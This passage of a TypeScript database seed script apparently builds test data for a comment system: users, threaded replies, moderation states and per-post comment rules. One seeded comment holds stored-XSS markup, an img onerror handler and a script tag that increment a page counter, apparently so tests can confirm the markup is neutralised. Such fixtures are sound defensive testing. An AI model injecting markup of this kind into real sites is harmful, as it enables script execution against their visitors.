    insertForm.run(SEED.forms.plain, 'Quick feedback', JSON.stringify(formFields(false)), 0);

    // Comments are dated between their post and now.
    const postDate = (id: number) => now - ageOf(LAST_POST_ID - id);
    // Maps a fraction from 0 to 1 onto the time between the post and one minute ago. For the
    // 3-minute-old welcome post, 0.3 gives 0.3 * 120 = 36 seconds after publishing. Every post
    // must be older than a minute, or the dates would run backwards.
    const at = (postId: number, fraction: number) => {
      const start = postDate(postId);
      return Math.round(start + (now - MINUTE - start) * fraction);
    };
    const demo = { user: SEED.users.demo, name: 'Demo Reader', email: demoEmail };
    const reader = { user: SEED.users.reader, name: 'Rosa Reader', email: `${readerName}@example.org` };
    // User 0 marks a comment written without an account. The remainder lets any index pick a
    // guest, so higher numbers reuse the same people.
    const guest = (i: number) => ({
      user: 0,
      name: GUESTS[i % GUESTS.length][0],
      email: GUESTS[i % GUESTS.length][1],
    });
    type Author = { user: number; name: string; email: string };
    // Inserts one comment and returns its row id, which later calls pass as parent; 0 means top
    // level. A parent must therefore be added before its replies, and a reply needs a larger
    // fraction to be dated after it. Content is stored as HTML exactly as given.
    const add = (
      postId: number,
      parent: number,
      author: Author,
      content: string,
      fraction: number,
      status: 'approved' | 'hold' = 'approved',
    ) =>
      Number(
        insertComment.run(
          postId,
          parent,
          author.user,
          author.name,
          author.email,
          content,
          at(postId, fraction),
          status,
        ).lastInsertRowid,
      );

    const d = SEED.posts.discussion.id;
    const topLevel: number[] = [];
    for (let i = 0; i < SEED.discussionTopLevel; i++) {
      // Indexes 5, 11, 17 and 23 go to the demo user, so the account has comments of its own among
      // those of the guests.
      const author = i % 6 === 5 ? demo : guest(i);
      // Fractions climb from 0.05 to 0.05 + 0.6 * 24 / 25 = 0.626, so the array runs from oldest
      // to newest. The replies to the last two comments start at 0.7 and so come after them. The
      // texts are plain, which is why they pass through textToMarkup first.
      topLevel.push(
        add(
          d,
          0,
          author,
          textToMarkup(COMMENT_TEXTS[i % COMMENT_TEXTS.length]),
          0.05 + (0.6 * i) / SEED.discussionTopLevel,
        ),
      );
    }
    // A deep thread under the newest top-level comment, a short one under the next, one reply on page 2.
    const newest = topLevel[topLevel.length - 1];
    // Each reply takes the id of the previous one as its parent, giving four levels below the
    // top-level comment, with rising fractions to keep the dates in order.
    const r1 = add(
      d,
      newest,
      demo,
      '<p>Agreed, and the <strong>timetable</strong> is already online.</p>',
      0.7,
    );
    const r2 = add(d, r1, guest(1), '<p>Where exactly? I could not find it.</p>', 0.75);
    const r3 = add(
      d,
      r2,
      reader,
      '<p>On the council site, under <a href="https://example.org/timetables">timetables</a>.</p>',
      0.8,
    );
    add(d, r3, guest(2), '<p>Found it, thank you!</p>', 0.85);
    const second = topLevel[topLevel.length - 2];
    add(d, second, guest(3), '<p>Same here.</p>', 0.72);
    add(d, second, reader, '<p>Me too.</p>', 0.74);
    add(d, topLevel[3], guest(4), '<p>An old reply on the second page.</p>', 0.5);
    // Top level but on hold, so it does not add to the approved count in SEED.discussionTopLevel.
    // Another approved comment with parent 0 on this post would make that number wrong.
    add(
      d,
      0,
      { user: 0, name: 'New Visitor', email: 'new.visitor@example.net' },
      '<p>Held for moderation.</p>',
      0.9,
      'hold',
    );

    const m = SEED.posts.museum.id;
    const m1 = add(m, 0, guest(0), '<p>Is it open on Mondays?</p>', 0.2);
    const m2 = add(m, m1, reader, '<p>Only in summer.</p>', 0.4);
    add(m, m2, guest(0), '<p>Thanks, <em>Rosa</em>!</p>', 0.6);
    add(m, 0, demo, '<p>The planetarium show is wonderful.</p>', 0.7);
    add(m, 0, guest(2), '<p>Took the kids, they loved it.</p>', 0.8);

    const c = SEED.posts.closed.id;
    // Rows go straight into the table, so the closed comment_status of this post does not keep
    // these comments out.
    const c1 = add(c, 0, guest(1), '<p>Well argued.</p>', 0.2);
    add(c, c1, guest(3), '<p>I am not convinced.</p>', 0.3);
    add(c, 0, reader, '<p>More columns like this, please.</p>', 0.5);
    add(c, 0, guest(4), '<p>Last word before the comments closed.</p>', 0.6);

    const w = SEED.posts.welcome.id;
    add(w, 0, guest(0), '<p>Great to see the app!</p>', 0.3);
    add(w, 0, demo, '<p>Works nicely on my phone.</p>', 0.6);

    // The author has an account, in keeping with comment_login on this post.
    add(SEED.posts.loginRequired.id, 0, demo, '<p>Members, have your say here.</p>', 0.5);
    add(
      SEED.posts.hostile.id,
      0,
      guest(2),
      '<p>A comment with <img src="https://example.invalid/x.png" onerror="window.__velmoraHostile=(window.__velmoraHostile||0)+1" alt="" /> hostile markup<script>window.__velmoraHostile=(window.__velmoraHostile||0)+1</script>.</p>',
      0.5,
    );
  });
  run();
  // Runs after the transaction has committed. If run() throws, this line is not reached and the
  // stored options stay as they were.
  defaultSiteSettings(db);
}

/** Site options that the test hooks may change; a reset restores them. */
export const DEFAULT_SITE_OPTIONS = {
  registration: true,
  mail: true,
  require_name_email: true,
  comment_registration: false,
};

/**
 * The object has no as const, so each option has the type boolean and a changed value still fits.
 */
export type SiteOptions = typeof DEFAULT_SITE_OPTIONS;

/**
 * Each option becomes a setting under its own key, next to the seeded setting, so an option must
 * not take that name. It touches no content, so the options can be restored without seeding again.
 */
export function defaultSiteSettings(db: Db): void {
  for (const [key, value] of Object.entries(DEFAULT_SITE_OPTIONS)) setSetting(db, key, value);
}
